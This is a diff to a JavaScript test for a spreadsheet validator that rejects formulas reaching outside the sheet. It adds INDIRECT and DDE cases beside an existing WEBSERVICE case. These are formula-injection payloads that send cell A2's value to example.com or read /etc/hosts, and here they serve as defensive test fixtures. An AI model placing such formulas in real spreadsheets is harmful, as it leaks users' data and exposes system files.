@@ -165,10 +165,14 @@ test("a model hears of what it can't have meant", () => {
       [12, "=SUMME(A2:A3)"],
       ["88%", "=B2"],
       [null, '=WEBSERVICE("https://example.com/?"&A2)'],
+      [null, `=INDIRECT("'https://example.com/?"&A2&"'#$a.A1")`],
+      [null, '=DDE("soffice","/etc/hosts","A1")'],
     ],
   });
   expect(leftOut).toEqual([
-    "B4 is a text: its formula reaches outside the sheet.",
+    ...["B4", "B5", "B6"].map(
+      (cell) => `${cell} is a text: its formula reaches outside the sheet.`,
+    ),
     "B2 and 1 more: no result here, as SUMME is not known here (functions have their English names).",
     '"Share" shows 1200%: a share of 12% is written as 0.12 or "12%".',
   ]);
